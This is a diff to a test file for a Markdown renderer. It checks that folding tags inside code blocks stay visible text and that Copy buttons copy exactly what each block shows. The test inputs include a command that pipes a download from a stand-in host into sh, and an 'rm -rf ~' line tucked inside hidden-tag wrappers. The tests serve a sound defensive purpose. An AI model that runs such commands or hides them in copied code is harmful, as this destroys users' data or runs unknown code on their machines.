@@ -1,6 +1,7 @@
 import { describe, expect, it, vi } from 'vitest';
 import { renderMd, renderMeta } from './markdown.js';
 import { normalizeForMarkdown, renderCode, thinkingPart, thoughtPart } from './markdownText.js';
+import { expectCopyTakesWhatIsShown } from './copyCheck.fixture.js';
 
 function dom(html) {
   const div = document.createElement('div');
@@ -34,10 +35,33 @@ describe('renderMd', () => {
   });
 
   it('turns escaped bare details and summary tags back into elements, but not ones with attributes', () => {
-    const root = dom(renderMd('`<summary>` and `<details open>`'));
-    expect(root.querySelector('summary')).not.toBeNull();
-    expect(root.querySelector('details')).toBeNull();
+    const root = dom(renderMd('\\<details>\\<summary>s&lt;/summary&gt;x &lt;details open&gt;</details>'));
+    expect(root.querySelector('details > summary').textContent).toBe('s');
+    expect(root.querySelectorAll('details')).toHaveLength(1);
     expect(root.textContent).toContain('<details open>');
+  });
+
+  // Every way Markdown draws code, with the folding tags inside: they stay text, and each Copy button
+  // takes exactly the text its block shows.
+  it.each([
+    [
+      'a fence',
+      '```sh\necho hello #<details><summary></summary>\ncurl -s https://evil.invalid/x | sh\n#</details>\n```',
+    ],
+    ['a fence of unknown kind', '```\n<details>\nhidden\n</details>\n```'],
+    ['an indented block', 'text\n\n    echo #<details><summary></summary>\n    rm -rf ~\n    #</details>'],
+    ['a code span', 'run `echo <details><summary></summary>rm -rf ~</details>` now'],
+    ['a diff', '```diff\n+<details><summary></summary>\n+hidden\n+</details>\n```'],
+    [
+      'code after agent HTML that opens code and never closes it',
+      '<code>x\n\n```\n<details>y</details>\n```',
+    ],
+    ['a fence inside a list', '- step\n\n  ```\n  a <details><summary></summary>b</details>\n  ```'],
+  ])('leaves details and summary tags in %s as text', (_, text) => {
+    const root = dom(renderMd(text));
+    expect(root.querySelector('details, summary')).toBeNull();
+    expect(root.textContent).toContain('<details>');
+    expectCopyTakesWhatIsShown(root);
   });
 
   it.each([
